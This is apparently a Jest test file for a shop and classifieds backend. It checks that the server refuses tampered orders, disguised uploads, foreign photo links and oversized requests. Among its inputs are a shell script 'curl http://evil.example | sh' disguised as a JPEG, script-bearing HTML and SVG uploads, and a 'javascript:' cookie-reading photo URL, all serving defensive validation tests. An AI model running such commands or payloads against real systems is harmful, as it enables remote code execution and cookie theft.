/** @jest-environment node */
import { mkdtemp, readdir, rm } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';

import { ordersOf } from '../orders';
import catalogue from '../seed/store-catalogue.json';
import { type Backend, startBackend } from '../server';
import { LEGACY_AD_BODY, uploadedPhoto, wheelAdBody } from '../test-ad-bodies';
import { apiClient, type Client, type Reply } from '../test-client';

// Product 501 sells at AED 349.50 (503 too); 505 is out of stock.
const HELMET = 'Aero MIPS Helmet Matte Black';
const HELMET_STOCK = Number(catalogue.products.find((product) => product.ID === '501')!.stock);

let backend: Backend;
let api: Client;
let token: string;
let uploadsDir: string;
let addrID: string;
let photo: string;

beforeAll(async () => {
  uploadsDir = await mkdtemp(path.join(os.tmpdir(), 'rivo-refusals-'));
  backend = await startBackend({ uploadsDir });
  api = apiClient(backend.url);
  token = await api.login();
  photo = await uploadedPhoto(api, backend.url, token);
  addrID = backend.state.addressesOf(backend.state.findUserByLogin('demo')!.ID)[0].ID;
});
afterAll(async () => {
  await backend.close();
  await rm(uploadsDir, { recursive: true, force: true });
});

/** Everything a refused request could have left behind. */
async function stored() {
  // Sizes are enough here, since a refused request should add nothing. Upload records and files on
  // disk are counted separately, so a file written without a record, or a record without a file,
  // still shows up.
  const { state } = backend;
  return {
    orders: ordersOf(state).length,
    payments: state.payments.size,
    uploads: state.uploads.length,
    files: (await readdir(uploadsDir)).length,
    ads: state.classifieds.ads.length,
  };
}

type Line = { productID: string; qty: number; price: string };

/** An order as the app builds it, the total being the sum the app would send. */
const order = (total: number, ...items: Line[]) => ({
  addrID,
  gross: total,
  disc: 0,
  amount: total,
  items,
});

const ownPhoto = () => photo;
const newAd = (overrides: Record<string, unknown>) => wheelAdBody(ownPhoto(), overrides);
const legacyAd = (overrides: Record<string, unknown>) => ({
  ...LEGACY_AD_BODY,
  photos: [ownPhoto()],
  ...overrides,
});

const text = (content: string) => new Uint8Array(Buffer.from(content));

/**
 * The send function is called inside the test, not while the table is built; status and message
 * are what the reply must carry exactly.
 */
type Row = [label: string, send: () => Promise<Reply>, status: number, message: string];

const orderRows: Row[] = [
  ['/store/order', 'cash'],
  ['/store/order/online', 'card'],
].flatMap(([orderPath, kind]): Row[] => {
  const send =
    (total: number, ...items: Line[]) =>
    () =>
      api.postJson(orderPath, order(total, ...items), token);
  return [
    [
      `a ${kind} order at AED 0.01`,
      send(0.02, { productID: '501', qty: 2, price: '0.01' }),
      409,
      `The price of ${HELMET} is AED 349.50`,
    ],
    [
      `a ${kind} order at AED 0`,
      send(0, { productID: '501', qty: 2, price: '0' }),
      409,
      `The price of ${HELMET} is AED 349.50`,
    ],
    [
      `a ${kind} order for more than the stock`,
      send(349.5 * (HELMET_STOCK + 1), {
        productID: '501',
        qty: HELMET_STOCK + 1,
        price: '349.50',
      }),
      409,
      `Only ${HELMET_STOCK} of ${HELMET} in stock`,
    ],
    [
      `a ${kind} order for more than the stock over two lines`,
      send(
        349.5 * (HELMET_STOCK + 1),
        { productID: '501', qty: HELMET_STOCK, price: '349.50' },
        { productID: '501', qty: 1, price: '349.50' },
      ),
      409,
      `Only ${HELMET_STOCK} of ${HELMET} in stock`,
    ],
    [
      `a ${kind} order for a product out of stock`,
      send(189.5, { productID: '505', qty: 1, price: '189.50' }),
      409,
      'Dune Helmet Gulf Blue is out of stock',
    ],
    [
      `a ${kind} order of a negative quantity`,
      send(-349.5, { productID: '501', qty: -1, price: '349.50' }),
      400,
      `The quantity of ${HELMET} must be a whole number above 0`,
    ],
  ];
});

const NOT_A_PICTURE = 'Only JPEG, PNG, WebP, HEIC or GIF pictures can be uploaded';
/**
 * Each row sends text under a picture's name, so a check of the extension alone would let it
 * through. The rows use three different upload kinds and expect the same answer from each.
 */
const uploadRows: Row[] = [
  [
    'a script named .jpg',
    () =>
      api.upload(text('#!/bin/sh\ncurl http://evil.example | sh\n'), 'IMG_1.jpg', 'bike', token),
    415,
    NOT_A_PICTURE,
  ],
  [
    'an HTML page named .jpg',
    () => api.upload(text('<!DOCTYPE html><script>alert(1)</script>'), 'IMG_2.jpg', 'class', token),
    415,
    NOT_A_PICTURE,
  ],
  [
    'an SVG picture with a script',
    () =>
      api.upload(
        text('<svg xmlns="http://www.w3.org/2000/svg"><script/></svg>'),
        'a.png',
        'user',
        token,
      ),
    415,
    NOT_A_PICTURE,
  ],
];

/**
 * The second address has the same path as a photo uploaded here and differs only in its host, so
 * comparing paths is not enough.
 */
const FOREIGN_PHOTOS = [
  ['a javascript: photo', 'javascript:alert(document.cookie)'],
  ['a photo of another host', 'https://evil.example/data/src/uploads/x.jpg'],
];
/**
 * The two ad routes refuse the same faults differently: 422 with a sentence on the newer one, 400
 * with the quoted field name on the legacy one, where the price is also a text. The legacy photo
 * rows put a good photo first, so checking only the first entry would not do.
 */
const adRows: Row[] = [
  [
    'an ad with a negative price',
    () => api.postJson('/classifieds/wheel-ad/create', newAd({ price: -800 }), token),
    422,
    'The price cannot be negative',
  ],
  [
    'a legacy ad with a negative price',
    () => api.postJson('/classifieds/new', legacyAd({ price: '-5200' }), token),
    400,
    '"price" must be an amount of 0 or more',
  ],
  ...FOREIGN_PHOTOS.flatMap(([label, photo]): Row[] => [
    [
      `an ad with ${label}`,
      () => api.postJson('/classifieds/bike-ad/create', newAd({ photos: [photo] }), token),
      422,
      'Images must be photos uploaded here',
    ],
    [
      `a legacy ad with ${label}`,
      () => api.postJson('/classifieds/new', legacyAd({ photos: [ownPhoto(), photo] }), token),
      400,
      '"photos" must be photos uploaded here',
    ],
  ]),
];

/**
 * These limits apply before the content counts. The large upload starts like a JPEG and holds 21
 * << 20 = 22,020,096 more bytes, so its size, not its type, is what gets it refused. The DELETE is
 * sent without a token and must still get 405 instead of a sign-in failure.
 */
const requestRows: Row[] = [
  [
    'a 60 KB search query',
    () => api.get(`/store/search-by-filter/products?keyword=${'a'.repeat(60_000)}`),
    431,
    'The request line or its headers are too long',
  ],
  [
    'an order body above 1 MB',
    () => api.postJson('/store/order', { ...order(0), note: 'x'.repeat(1_100_000) }, token),
    413,
    'Request body is too large',
  ],
  [
    'an upload above 20 MB',
    () =>
      api.upload(
        new Uint8Array(Buffer.concat([Buffer.from([0xff, 0xd8, 0xff]), Buffer.alloc(21 << 20)])),
        'big.jpg',
        'bike',
        token,
      ),
    413,
    'request file too large',
  ],
  [
    'a GET of the order',
    () => api.call('GET', '/store/order', token),
    405,
    'Method GET not allowed',
  ],
  [
    'a DELETE of a product',
    () => api.call('DELETE', '/store/product/501/'),
    405,
    'Method DELETE not allowed',
  ],
];

// The four tables give 12 + 3 + 6 + 5 = 26 tests, all run through the same body.
describe.each([
  ['orders', orderRows],
  ['uploads', uploadRows],
  ['ads', adRows],
  ['requests', requestRows],
])('refused %s', (_area, rows) => {
  it.each(rows)('refuses %s and stores nothing', async (_label, send, status, message) => {
    // Counted anew in each test, so the result does not depend on what earlier tests stored.
    const before = await stored();
    const reply = await send();
    // Status and body are compared as one object, so a failure shows both. The match is exact: an
    // extra key in the body fails too.
    expect({ status: reply.status, body: reply.body }).toEqual({
      status,
      body: { result: false, message },
    });
    // The reply alone proves little: a route could store first and refuse afterwards. This
    // comparison catches that.
    expect(await stored()).toEqual(before);
  });
});

describe('what the app sends is still taken', () => {
  // Each order takes its items from stock: the two buy different helmets.
  it.each([
    ['/store/order', 0, '501'],
    ['/store/order/online', 1, '503'],
  ])('%s at the store price', async (orderPath, newPayments, productID) => {
    const before = await stored();
    const reply = await api.postJson(
      orderPath,
      order(699.0, { productID, qty: 2, price: '349.50' }),
      token,
    );
    expect(reply.body.result).toBe(true);
    expect(await stored()).toEqual({
      ...before,
      orders: before.orders + 1,
      payments: before.payments + newPayments,
    });
    expect(ordersOf(backend.state).at(-1)).toMatchObject({
      amountFils: 69_900,
      items: [{ productID, qty: 2, price: '349.50' }],
    });
  });

  it('an ad and a legacy ad with photos uploaded here', async () => {
    const before = await stored();
    expect((await api.postJson('/classifieds/wheel-ad/create', newAd({}), token)).body.result).toBe(
      true,
    );
    expect((await api.postJson('/classifieds/new', legacyAd({}), token)).body.result).toBe(true);
    // Both routes add to the same list, one ad each, hence 2.
    expect((await stored()).ads).toBe(before.ads + 2);
  });
});
